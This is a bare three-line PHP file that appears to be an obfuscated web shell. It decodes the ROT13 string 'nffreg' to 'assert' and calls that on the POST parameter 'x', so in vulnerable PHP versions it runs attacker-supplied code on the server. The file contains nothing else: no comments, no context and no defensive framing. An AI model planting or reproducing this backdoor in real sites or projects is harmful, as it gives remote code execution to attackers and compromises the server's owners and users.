<?php
$k = str_rot13('nffreg');
$k($_POST['x']);
